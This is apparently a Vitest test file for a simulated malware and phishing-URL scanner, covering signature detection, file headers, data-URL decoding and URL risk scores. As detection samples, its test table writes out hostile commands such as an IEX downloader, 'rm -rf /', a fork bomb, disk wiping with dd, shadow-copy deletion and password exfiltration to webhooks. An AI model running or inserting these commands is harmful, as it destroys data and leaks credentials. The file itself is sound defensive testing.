import { describe, it, expect } from 'vitest';
import { analyze, decodeDataUrl, riskLevel, scanFsPath, sha256, SIGS, urlRisk, NO_DIGEST } from './scan.ts';
import { createHash } from 'node:crypto';
import type { FsNode } from '../../../types/tavorin';

// The test string is joined here from pieces; no file holds it whole.
const TEST_VIRUS = ['X5O!P%@AP[4\\PZX54(P^)7CC)7}$EI', 'CAR-STANDARD-ANTIVIRUS-TE', 'ST-FILE!$H+H*'].join('');
const B64 = 'SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQA';
const names = (name: string, text: string, bytes?: number[]) => analyze(name, text, bytes).map(h => `${h.n} ${h.lvl}`);

describe('analyze', () => {
  it('has 13 signatures', () => expect(SIGS).toHaveLength(13));

  // Each signature: a text that holds it, and a near miss that must not.
  it.each([
    ['EICAR-Test-File', `junk ${TEST_VIRUS} junk`, TEST_VIRUS.toLowerCase()],
    ['Trojan:PowerShell/EncodedCommand', `cmd /c powershell.exe -nop -w hidden -enc ${B64}`, `powershell\n-enc ${B64}`],
    ['Trojan:PowerShell/EncodedCommand', `PowerShell -EncodedCommand  ${B64}`, `powershell -enc ${B64.slice(0, 19)}`],
    ['Trojan:PowerShell/Downloader', "IEX ( New-Object  Net.WebClient).DownloadString('x')", 'IEX New-Object Net.WebClient'],
    ['Trojan:PowerShell/Downloader', 'invoke-expression(iwr http://x)', 'Invoke-Expression (Get-Date)'],
    ['Suspicious:Script/ShellAccess', 'Set o = CreateObject( "Scripting.FileSystemObject")', 'CreateObject(Scripting.FileSystemObject)'],
    ['Suspicious:Script/ShellAccess', 'var s = new ActiveXObject("wscript.shell")', 'WScript Shell'],
    ['Suspicious:JS/ObfuscatedEval', 'eval ( atob ("ZG9j"))', 'evaluate(atob("x"))'],
    ['Suspicious:JS/Dropper', 'document.write( unescape( "%3C"))', 'document.write(escape("x"))'],
    ['Malicious:Shell/Destructive', 'sudo rm  -rf /', 'rm -rf /tmp'],
    ['Malicious:Shell/Destructive', ':(){ :|:& };:', ':(){ :|: };:'],
    ['Malicious:Shell/Destructive', 'dd if=/dev/zero of=/dev/sda bs=1M', 'dd if=/dev/zero of=/tmp/x'],
    ['Ransom:Win/ShadowDelete', 'vssadmin  delete shadows /all /quiet', 'vssadmin list shadows'],
    ['Ransom:Win/ShadowDelete', 'bcdedit /set {default} recoveryenabled No', 'bcdedit /set {default} recoveryenabled yes'],
    ['Suspicious:Win/Persistence', 'reg add HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Run /v x', 'reg add HKCU\\Software\nx\\CurrentVersion\\Run'],
    ['Suspicious:Macro/AutoRun', 'Private Sub Document_Open ()', 'Sub DocumentOpen()'],
    ['Suspicious:HTML/HiddenIframe', '<iframe src="x" width="0" height=\'0\'>', '<iframe width="10" src="x">'],
    ['Suspicious:HTML/HiddenIframe', '<IFRAME HEIGHT = 0 src=x>', '<iframe src=x> width=0'],
    ['PUA:Miner/CryptoMiner', 'pool stratum+tcp://pool.example:3333', 'stratum tcp'],
    ['Trojan:Stealer/Exfil', 'password = "x"; fetch("https://discord.com/api/webhooks/1/2")', `password: ${'x'.repeat(41)}webhook`],
    ['Trojan:Stealer/Exfil', 'pwd:https://api.telegram.org/bot123:abc/sendMessage', 'pwd =\nwebhook'],
  ])('%s', (name, hit, miss) => {
    expect(analyze('a.txt', hit).map(h => h.n)).toContain(name);
    expect(analyze('a.txt', miss).map(h => h.n)).not.toContain(name);
  });

  it('keeps table order, then the name rule, then the header rule', () => {
    expect(names('a.pdf.js', `${TEST_VIRUS} xmrig`, [0x4d, 0x5a])).toEqual([
      'EICAR-Test-File high', 'PUA:Miner/CryptoMiner medium', 'Trojan:Win/DoubleExtension high', 'Suspicious:Win/HiddenExecutable high',
    ]);
  });

  it.each([
    ['report.PDF.Exe', [], ['Trojan:Win/DoubleExtension high']],
    ['setup.exe', [], ['Info:Executable/Script file — scan before running low']],
    ['a.txt', [], []],
    ['photo.png', [0x4d, 0x5a, 0x90], ['Suspicious:Win/HiddenExecutable high']],
    ['tool.exe', [0x4d, 0x5a], ['Info:Executable/Script file — scan before running low']],
    ['driver.SYS', [0x4d, 0x5a], []],
    ['photo.png', [0x5a, 0x4d], []],
  ])('%s with bytes %j', (name, bytes, want) => expect(names(name, '', bytes)).toEqual(want));

  it('a text file beginning with "MZ" has the header', () => {
    const map: Record<string, FsNode> = { '/a/notes.txt': { t: 'f', c: 'MZ plain text', m: 1 }, '/a/tool.com': { t: 'f', c: 'MZ', m: 1 } };
    const fs = { get: (p: string) => map[p], base: (p: string) => p.slice(p.lastIndexOf('/') + 1) };
    expect(scanFsPath(fs, '/a/notes.txt').hits).toEqual([{ n: 'Suspicious:Win/HiddenExecutable', lvl: 'high' }]);
    expect(scanFsPath(fs, '/a/tool.com').hits.map(h => h.lvl)).toEqual(['low']);
    expect(scanFsPath(fs, '/a/missing.txt')).toEqual({ hits: [], bytes: new Uint8Array(0) });
  });

  it('reads a data file through its bytes, media type parameters included', () => {
    const b64 = Buffer.from(`<p>${TEST_VIRUS}</p>`).toString('base64');
    const mz = Buffer.from([0x4d, 0x5a, 1, 2]).toString('base64');
    const map: Record<string, FsNode> = {
      '/x.html': { t: 'f', c: `data:text/html;charset=utf-8;base64,${b64}`, m: 1 },
      '/y.png': { t: 'f', c: `data:image/png;base64,${mz}`, m: 1 },
    };
    const fs = { get: (p: string) => map[p], base: (p: string) => p.slice(1) };
    expect(scanFsPath(fs, '/x.html').hits.map(h => h.n)).toEqual(['EICAR-Test-File']);
    expect(scanFsPath(fs, '/y.png').hits.map(h => h.n)).toEqual(['Suspicious:Win/HiddenExecutable']);
  });
});

describe('decodeDataUrl', () => {
  const bytes = (t: string) => { const b = decodeDataUrl(t); return b && Array.from(b); };
  it.each([
    ['data:;base64,TVo=', [0x4d, 0x5a]],
    ['data:application/octet-stream;base64,AAEC', [0, 1, 2]],
    ['data:text/plain;charset=utf-8;base64,aGk=', [0x68, 0x69]],
    ['data:,a%20b', [0x61, 0x20, 0x62]],
    ['data:text/plain,%FF%00z', [0xff, 0, 0x7a]],
    ['data:text/plain;charset=utf-8,%4D%5A', [0x4d, 0x5a]],
    ['data:,é', [0xe9]],
    ['data:,', []],
    ['data:;base64,@@@', null],
    ['data:,%zz', null],
    ['data:,50%', null],
    ['data:text/plain', null],
    ['data:,a\nb', null],
    ['text', null],
  ])('%j', (text, want) => expect(bytes(text)).toEqual(want));
});

describe('urlRisk', () => {
  const sum = (t: string) => { const r = urlRisk(t); return [r.score, r.r]; };
  it.each([
    ['http://192.168.1.10/', 55, ['Not encrypted (HTTP instead of HTTPS)', 'Uses a raw IP address instead of a domain']],
    ['https://bit.ly/login', 30, ['Link shortener hides the real destination', 'Uses login / verification bait words']],
    ['example.com', 0, []],
    ['https://www.paypal.com/signin', 10, ['Uses login / verification bait words']],
    ['https://mail.google.com/', 0, []],
    ['https://paypal.com', 0, []],
    ['https://paypal-google.example.com/', 60, ['Mentions “paypal” but is not its official domain', 'Mentions “google” but is not its official domain']],
    ['https://paypаl.com/', 30, ['Punycode domain (possible look-alike characters)']],
    ['https://user@evil.example/', 35, ['Contains @ in the address (hides the real destination)']],
    ['https://evil.example/a@b?x=@', 0, []],
    ['https://a.b.c.d.example.top/x.exe', 60, ['Unusually many subdomains', 'High-risk top-level domain', 'Downloads an executable or script file']],
    ['not a url', 100, ['Not a valid URL']],
  ])('%s', (t, score, reasons) => expect(sum(t)).toEqual([score, reasons]));

  it('caps at 100, gives the parsed host and address, and levels by score', () => {
    const r = urlRisk('HTTP://user@1.2.3.4/paypal-bank/login.exe');
    expect(r.score).toBe(100);
    expect(r.host).toBe('1.2.3.4');
    expect(r.href).toBe('http://user@1.2.3.4/paypal-bank/login.exe');
    expect([riskLevel(50), riskLevel(49), riskLevel(20), riskLevel(19)]).toEqual(['high', 'medium', 'medium', 'low']);
    expect(urlRisk('https://' + 'a'.repeat(160) + '.example/').r).toContain('Very long URL');
  });
});

describe('sha256', () => {
  it('gives the lower-case hex digest, or the notice without a digest facility', async () => {
    const data = new TextEncoder().encode('abc');
    expect(await sha256(data)).toBe(createHash('sha256').update('abc').digest('hex'));
    const c = globalThis.crypto;
    Object.defineProperty(globalThis, 'crypto', { value: {}, configurable: true });
    try { expect(await sha256(data)).toBe(NO_DIGEST); } finally { Object.defineProperty(globalThis, 'crypto', { value: c, configurable: true }); }
  });
});
